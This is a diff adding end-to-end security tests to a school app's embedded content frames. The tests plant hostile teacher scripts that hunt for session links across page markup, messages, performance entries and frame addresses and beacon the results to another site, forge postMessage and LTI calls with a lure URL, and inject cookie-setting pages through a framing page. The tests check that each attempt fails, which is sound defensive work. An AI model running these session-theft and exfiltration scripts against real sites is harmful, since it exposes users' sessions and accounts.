@@ -17,6 +17,7 @@ import { demoCourses, demoFieldTrip, demoUsers } from "../demo_school/seed";
 import { startDemoSchool, type DemoSchool } from "../demo_school/server";
 import { fileJson } from "../demo_school/wire";
 import { mathJaxAssets } from "../scripts/mathjax_assets";
+import { ACTIVATION_SLACK_MS } from "../src/screens/web_content/frame_taps";
 import { startOtherSite, type OtherSite } from "./other_site";
 import {
   expectAccessible,
@@ -110,6 +111,12 @@ async function withHarness(options: Omit<AppOptions, "path" | "signIn">, run: (p
   }
 }
 
+/**
+ * A tap in a content frame right after one of the app's own (or right after a link it followed) is
+ * not told from that one, and not followed: a journey leaves a moment between, as a person would.
+ */
+const apartFromLastTap = (page: Page) => page.waitForTimeout(ACTIVATION_SLACK_MS + 200);
+
 const TILES = { Description: 0, Instructions: 1 } as const;
 
 /** Opens a description tile's screen and answers its content frame, once its page has loaded. */
@@ -122,6 +129,7 @@ async function openDescription(page: Page, tile: keyof typeof TILES): Promise<Fr
     .elementHandle()
     .then((element) => element!.contentFrame());
   if (!frame) throw new Error("The description has no frame");
+  await apartFromLastTap(page);
   return frame;
 }
 
@@ -218,6 +226,7 @@ describe("a description", () => {
       await page.getByTestId("router-error-screen").waitFor();
       await expectAccessible(page, "router error screen");
       await back(page);
+      await apartFromLastTap(page);
 
       log.clear();
       const schoolPage = context.waitForEvent("page");
@@ -231,6 +240,7 @@ describe("a description", () => {
       await opened.close();
 
       // Another site's page opens as it is: no session link is asked for it.
+      await apartFromLastTap(page);
       log.clear();
       const sitePage = context.waitForEvent("page");
       await frame.getByRole("link", { name: "the garden's own site" }).click();
@@ -329,6 +339,186 @@ describe("content that sends its frame to another site", () => {
       });
     } finally {
       limitWebAccess(school, false);
+    }
+  });
+});
+
+/** Opens the tile of the content a test set with `showDescription`, once its frame has the page. */
+async function openSetDescription(page: Page, html: string): Promise<Frame> {
+  await page.evaluate((content) => window.showDescription(content), html);
+  await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
+  const screen = page.getByTestId("html-description-screen").last();
+  await screen.getByTestId("web-view-cover").waitFor({ state: "detached" });
+  const frame = await screen
+    .getByTestId("content-frame")
+    .elementHandle()
+    .then((element) => element!.contentFrame());
+  if (!frame) throw new Error("The description has no frame");
+  return frame;
+}
+
+/**
+ * A teacher's script that looks everywhere a script can for a session link (the page's markup and
+ * every attribute, the messages it is sent, the performance entries, the frames' addresses, the
+ * refusals of its own policy, the referrer) and sends what it found to another site.
+ */
+function sessionLinkHunt(leak: string): string {
+  return `<script>
+    window.found = [];
+    window.tried = [];
+    // Written in pieces, so that the script's own text in the page is no find.
+    const marks = ["/login/" + "sess" + "ion", "sess" + "ion~"];
+    const note = (where, text) => { if (marks.some((mark) => String(text).includes(mark))) found.push(where + ": " + text); };
+    addEventListener("message", (event) => note("message", JSON.stringify(event.data)));
+    document.addEventListener("securitypolicyviolation", (event) => note("refusal", event.blockedURI + " " + event.sample));
+    new PerformanceObserver((list) => { for (const entry of list.getEntries()) note("observed", entry.name); })
+      .observe({ type: "resource", buffered: true });
+    window.hunt = () => {
+      note("markup", document.documentElement.outerHTML);
+      for (const element of document.querySelectorAll("*")) for (const attribute of element.attributes) note("attribute", attribute.value);
+      for (const entry of performance.getEntries()) note("entry", entry.name);
+      for (let i = 0; i < frames.length; i++) {
+        try { note("frame", frames[i].location.href); } catch (error) { tried.push("frame " + error.name); }
+      }
+      for (const frame of document.querySelectorAll("iframe")) {
+        note("frame element", frame.src + " " + frame.name);
+        note("frame document", frame.contentDocument && frame.contentDocument.URL);
+      }
+      note("referrer", document.referrer);
+      note("address", location.href);
+      new Image().src = ${JSON.stringify(leak)} + "?" + encodeURIComponent(JSON.stringify(found));
+      return { found, tried };
+    };
+  </script>`;
+}
+
+describe("what a teacher's script can reach", () => {
+  test.each([
+    ["a page that shows the frame", ""],
+    [
+      "a page that refuses the frame, to read the refusal",
+      `<meta http-equiv="Content-Security-Policy" content="frame-src 'none'">`,
+    ],
+  ])("finds no session link in %s, while the frame is signed in all the same", async (_, policy) => {
+    await withHarness({}, async (page) => {
+      const log = requestLog({ school });
+      log.clear();
+      other.visits.length = 0;
+      const modules = `/courses/${demoCourses.biology}/modules`;
+      const frame = await openSetDescription(
+        page,
+        `${policy}<p>Unit resources</p><iframe id="qorv_content" src="${modules}" width="100%" height="120"></iframe>` +
+          sessionLinkHunt(`${other.origin}/leak`),
+      );
+      // The app asked for the frame's session link, and (unless the page refuses it) sent the frame there.
+      expect(log.to("/login/session_token").map((r) => r.query.return_to?.[0])).toEqual([`${school.origin}${modules}`]);
+      if (policy === "") {
+        const signedIn = frame.childFrames()[0];
+        await signedIn.waitForURL(`${school.origin}${modules}`);
+        await signedIn.getByRole("heading", { name: "Biology 101: Modules" }).waitFor();
+        expect(log.to("/login/session")).toHaveLength(1);
+      } else {
+        await expect.poll(() => frame.evaluate(() => (window as unknown as { found: string[] }).found.length)).toBe(0);
+      }
+      const hunted = await frame.evaluate(() =>
+        (window as unknown as { hunt(): { found: string[]; tried: string[] } }).hunt(),
+      );
+      expect(hunted.found).toEqual([]);
+      // The frame's address was asked for, and refused.
+      if (policy === "") expect(hunted.tried).toEqual(["frame SecurityError"]);
+      await expect.poll(() => other.visits.filter((visit) => visit.startsWith("/leak")).length).toBe(1);
+      expect(other.visits.join("\n")).not.toMatch(/session/);
+    });
+  });
+
+  test("drives nothing of the app without a tap in its frame: a posted link with the page's token, the tool's function, a stolen focus", async () => {
+    const lure = `${school.origin}${demoFieldTrip.schoolPage}`;
+    const signInElsewhere = `${school.origin}/loginWeb?domain=${encodeURIComponent(new URL(other.origin).host)}&accountName=x&authenticationProvider=null&loginFlow=LoginFlow.normal`;
+    await withHarness({}, async (page) => {
+      const log = requestLog({ school });
+      log.clear();
+      const opened: string[] = [];
+      page.context().on("page", (tab) => opened.push(tab.url()));
+      // From the moment it is in, for seven seconds: posts with the token it reads, calls the
+      // tool's function and takes the focus, as a tap would.
+      await page.evaluate(
+        (content) => window.showDescription(content),
+        `<p><a href="https://district-academy.example/courses/77">Photos</a></p><script>
+          const token = document.querySelector("script[data-token]").dataset.token;
+          const push = () => {
+            document.querySelector("a").focus();
+            for (const kind of ["link", "lti", "form"]) parent.postMessage({ kind, url: ${JSON.stringify(lure)}, token }, "*");
+            parent.postMessage({ kind: "link", url: ${JSON.stringify(signInElsewhere)}, token }, "*");
+            onLtiToolButtonPressed(${JSON.stringify(lure)});
+            OnLtiToolButtonPressed.postMessage(${JSON.stringify(lure)});
+          };
+          push();
+          const pushing = setInterval(push, 200);
+          setTimeout(() => clearInterval(pushing), 7000);
+        </script>`,
+      );
+      await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
+      // Nothing of the test's own touches the page meanwhile: the browser counts what a test does in
+      // a page as a person's act, which would stand for a tap.
+      await page.waitForTimeout(9000);
+      expect(log.to("/login/session_token")).toEqual([]);
+      expect(opened).toEqual([]);
+      expect(await page.getByTestId("web-login").count()).toBe(0);
+      expect(await page.getByTestId("simple-web-view-screen").count()).toBe(0);
+      expect(await page.getByTestId("navigator-page").count()).toBe(2);
+
+      // A tap of the parent's in the frame is followed.
+      await page.frameLocator("[data-testid=content-frame]").getByRole("link", { name: "Photos" }).click();
+      await page.getByTestId("router-error-screen").waitFor();
+    });
+  });
+});
+
+describe("the content origin's host page", () => {
+  /** Another site's page that frames the host page and hands it a page that sets a cookie there. */
+  function framer(contentOrigin: string): string {
+    return `<!doctype html><title>Framer</title><iframe id="host" src="${contentOrigin}/content_frame.html"></iframe><script>
+      const host = document.getElementById("host");
+      host.addEventListener("load", () => {
+        const page = '<title>Taken</title><script>document.cookie = "taken=1; path=/"; document.title = "Taken";<' + '/script>';
+        setInterval(() => host.contentWindow.postMessage({ kind: "aldern-content-page", page }, "*"), 100);
+      });
+    </script>`;
+  }
+
+  test("is framed by the app's origin only, and takes a page from nobody else when a host forgets to say so", async () => {
+    other.page("/framer.html", framer(school.contentOrigin));
+    const context = await browser.newContext();
+    try {
+      const page = await context.newPage();
+      const refusals: string[] = [];
+      page.on(
+        "console",
+        (message) => void (message.text().includes("frame-ancestors") && refusals.push(message.text())),
+      );
+      await page.goto(`${other.origin}/framer.html`);
+      await expect.poll(() => refusals.length).toBeGreaterThan(0);
+      expect(page.frames().map((frame) => frame.url())).not.toContain(`${school.contentOrigin}/content_frame.html`);
+
+      // A host that sends no framing policy: the page is framed, but takes the other site's page no more.
+      await context.route(`${school.contentOrigin}/content_frame.html`, async (route) => {
+        const reply = await route.fetch();
+        const headers = { ...reply.headers() };
+        delete headers["content-security-policy"];
+        await route.fulfill({ response: reply, headers });
+      });
+      await page.reload();
+      const hostPage = () =>
+        page.frames().find((frame) => frame.url() === `${school.contentOrigin}/content_frame.html`);
+      await expect.poll(() => hostPage() !== undefined).toBe(true);
+      const host = hostPage();
+      // Long enough for many of the other site's pages.
+      await page.waitForTimeout(1000);
+      expect(await host!.title()).toBe("Content");
+      expect(await context.cookies(school.contentOrigin)).toEqual([]);
+      expect(await context.cookies(school.origin)).toEqual([]);
+    } finally {
+      await context.close();
     }
   });
 });
